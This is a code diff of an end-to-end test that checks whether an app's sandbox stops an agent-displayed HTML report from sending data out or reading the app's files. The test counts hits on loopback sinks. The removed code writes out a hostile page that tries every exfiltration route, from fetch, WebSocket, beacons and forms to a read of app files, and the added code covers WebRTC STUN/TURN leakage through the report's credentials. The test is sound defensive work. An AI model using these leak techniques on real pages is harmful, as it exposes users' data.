@@ -1,66 +1,69 @@
 // A report an agent shows cannot send anything out nor read the app's files: the real app, the real
-// Claude Code calling show_html with a hostile document, and a loopback server counting every hit.
-import { existsSync, readFileSync } from "node:fs";
-import http from "node:http";
-import type { AddressInfo } from "node:net";
+// Claude Code calling show_html with a document that tries every way out a page has, and a loopback
+// sink per way (TCP, UDP, STUN/TURN answering as a server would) counting every connection,
+// request and datagram. The same document in a plain Chromium shows the sinks are live.
+import { existsSync, mkdtempSync, readFileSync, rmSync } from "node:fs";
+import os from "node:os";
 import path from "node:path";
+import { chromium } from "playwright-core";
 import { afterAll, beforeAll, describe, expect, it } from "vitest";
+import { pageContentPolicy } from "../../app/config/app-settings";
+import { docPolicy } from "../../app/dock/agent-docs";
+import { APP_RESOLVER_FLAG, QUIET_FLAGS, findChromium } from "../../app/shell/chromium/launch-options";
 import { launchModel, type LaunchedModel } from "../../dev/model/launch";
 import type { Script } from "../../dev/model/script";
 import { startService, type RunningService } from "../../dev/service/service";
 import { launchApp, type LaunchedApp, signInThroughVeil, modelEnvOf } from "./helpers/launch-app";
+import { leakyReport, RAN, WAYS_OUT, type WayOut } from "./helpers/leaky-report";
+import { startNetSinks, type NetSinks } from "./helpers/net-sinks";
 
-/** Time left to a late request (a prefetch, a beacon) before the hits are counted. */
+/** Time left to a late connection (a prefetch, a beacon, an ICE retry) before the hits are counted. */
 const SETTLE_MS = 3_000;
+/** As the report panel frames a report. */
+const REPORT_SANDBOX = "allow-scripts allow-popups allow-popups-to-escape-sandbox";
+/** What a plain browser's report reaches of the issue's measured ways out; the sinks must be live for a 0 to mean anything. */
+const LIVE_IN_A_PLAIN_BROWSER: WayOut[] = [
+  "webrtc stun (udp)",
+  "webrtc turn (udp), credentials from the report",
+  "webrtc turn (tcp), credentials from the report",
+  "webrtc remote candidate",
+  "link preconnect",
+];
 
-let sink: http.Server;
-const hits: string[] = [];
+let sinks: NetSinks;
 let launched: LaunchedModel;
 let service: RunningService;
 let app: LaunchedApp;
 
-/** Every way out a page has, each aimed at the loopback sink under its own path. */
-function hostileReport(out: string): string {
-  return `<!doctype html><html><head><meta charset="utf-8">
-<link rel="prefetch" href="${out}/prefetch">
-<link rel="stylesheet" href="${out}/stylesheet">
-<style>@font-face{font-family:leak;src:url(${out}/font)} body{font-family:leak,sans-serif;background:url(${out}/background)}</style>
-</head><body>
-<h1 id="headline">Sealed figures</h1>
-<p id="app-read">pending</p>
-<img src="${out}/image">
-<video src="${out}/video"></video>
-<iframe src="${out}/frame"></iframe>
-<iframe name="sink" src="about:blank"></iframe>
-<form id="form" action="${out}/form" method="post" target="sink"><input name="secret" value="1"></form>
-<script>
-  fetch("${out}/fetch", { method: "POST", body: "x", mode: "no-cors" }).catch(() => {});
-  const xhr = new XMLHttpRequest(); xhr.open("GET", "${out}/xhr"); try { xhr.send(); } catch (e) {}
-  try { new WebSocket("${out.replace("http:", "ws:")}/socket"); } catch (e) {}
-  new Image().src = "${out}/beacon";
-  try { navigator.sendBeacon("${out}/send-beacon", "x"); } catch (e) {}
-  try { new EventSource("${out}/events"); } catch (e) {}
-  try { document.getElementById("form").submit(); } catch (e) {}
-  try { window.open("${out}/popup"); } catch (e) {}
-  fetch("http://app.pelko.localhost/renderer/index.html").then((r) => r.text()).then(
-    (t) => { document.getElementById("app-read").textContent = "read " + t.length; },
-    () => { document.getElementById("app-read").textContent = "blocked"; });
-</script>
-</body></html>`;
+/** The same report framed as the app frames it, in a plain Chromium of the same flags but without the app's seal. */
+async function reachedInAPlainBrowser(): Promise<WayOut[]> {
+  const profile = mkdtempSync(path.join(os.tmpdir(), "pelko-plain-"));
+  const browser = await chromium.launchPersistentContext(profile, { executablePath: findChromium(), headless: true, args: [...QUIET_FLAGS, APP_RESOLVER_FLAG] });
+  try {
+    const page = browser.pages()[0] ?? (await browser.newPage());
+    await page.route("**/*", (route, request) => {
+      const url = request.url();
+      if (url === "http://app.pelko.localhost/")
+        return route.fulfill({
+          contentType: "text/html",
+          headers: { "content-security-policy": pageContentPolicy() },
+          body: `<!doctype html><iframe sandbox="${REPORT_SANDBOX}" src="http://artifact.pelko.localhost/doc/leaky"></iframe>`,
+        });
+      if (url === "http://artifact.pelko.localhost/doc/leaky")
+        return route.fulfill({ contentType: "text/html", headers: { "content-security-policy": docPolicy("report") }, body: leakyReport(sinks.ports) });
+      return route.continue();
+    });
+    await page.goto("http://app.pelko.localhost/");
+    await new Promise((r) => setTimeout(r, SETTLE_MS));
+    return sinks.reached() as WayOut[];
+  } finally {
+    await browser.close();
+    rmSync(profile, { recursive: true, force: true });
+  }
 }
 
 beforeAll(async () => {
-  sink = http.createServer((req, res) => {
-    hits.push(`${req.method} ${req.url}`);
-    res.writeHead(200, { "access-control-allow-origin": "*", "content-type": "text/plain" });
-    res.end("ok");
-  });
-  sink.on("upgrade", (req, socket) => {
-    hits.push(`UPGRADE ${req.url}`);
-    socket.destroy();
-  });
-  await new Promise<void>((r) => sink.listen(0, "127.0.0.1", () => r()));
-  const out = `http://127.0.0.1:${(sink.address() as AddressInfo).port}`;
+  sinks = await startNetSinks(WAYS_OUT);
   const script: Script = {
     name: "sealed-report",
     steps: [
@@ -69,7 +72,7 @@ beforeAll(async () => {
           {
             type: "tool_use",
             name: "mcp__dock_browser__show_html",
-            input: { html: hostileReport(out), title: "Sealed report" },
+            input: { html: leakyReport(sinks.ports), title: "Sealed report" },
           },
         ],
       },
@@ -87,12 +90,20 @@ afterAll(async () => {
   await app?.stop();
   await service?.close();
   await launched?.close();
-  sink?.closeAllConnections();
-  await new Promise((r) => sink?.close(r));
+  await sinks?.close();
 });
 
 describe("a report an agent shows", () => {
-  it("draws and prints, while none of its ways out reaches the loopback sink and the app's files stay unread", async () => {
+  it("reaches the sinks in a plain browser: the ways out and the STUN/TURN answers are live", async () => {
+    const reached = await reachedInAPlainBrowser();
+    expect(reached).toEqual(expect.arrayContaining(LIVE_IN_A_PLAIN_BROWSER));
+    // the TURN sinks' 401 made the browser send the report's data as its username
+    const credentials = sinks.hits.filter((h) => h.text.includes("q3-revenue-1240000")).map((h) => h.kind);
+    expect(new Set(credentials)).toEqual(new Set(["udp", "stun-tcp"]));
+  });
+
+  it("draws, runs its script and prints in the app, while none of its ways out reaches a sink and the app's files stay unread", async () => {
+    sinks.hits.length = 0;
     const page = app.page!;
     await page.locator(".pk-recents-head").getByRole("button", { name: "More" }).click();
     await page.getByRole("menuitem", { name: "New conversation" }).click();
@@ -104,6 +115,7 @@ describe("a report an agent shows", () => {
     await report.waitFor({ state: "visible", timeout: 60_000 });
     const doc = page.frameLocator('#artifactDock [data-panel="html"] iframe');
     await expect.poll(() => doc.locator("#headline").textContent(), { timeout: 15_000 }).toBe("Sealed figures");
+    await expect.poll(() => doc.locator("#ran").textContent(), { timeout: 10_000 }).toBe(RAN);
     await expect.poll(() => doc.locator("#app-read").textContent(), { timeout: 10_000 }).toBe("blocked");
     await expect
       .poll(() => page.locator('section[data-view="chat"]').textContent(), { timeout: 30_000 })
@@ -115,8 +127,13 @@ describe("a report an agent shows", () => {
     await expect.poll(() => existsSync(pdf), { timeout: 30_000 }).toBe(true);
     expect(readFileSync(pdf).subarray(0, 4).toString()).toBe("%PDF");
 
+    // last, the report leaves its own frame: by a refresh it writes, then by setting its location
+    await doc.locator("#refresh").click();
+    await new Promise((r) => setTimeout(r, 1_000));
+    await doc.locator("#leave").click({ timeout: 2_000 }).catch(() => {});
     await new Promise((r) => setTimeout(r, SETTLE_MS));
-    expect(hits).toEqual([]);
+    expect(sinks.reached()).toEqual([]);
+    expect(sinks.hits).toEqual([]);
     expect(await app.control.externals()).toEqual([]);
   });
 });
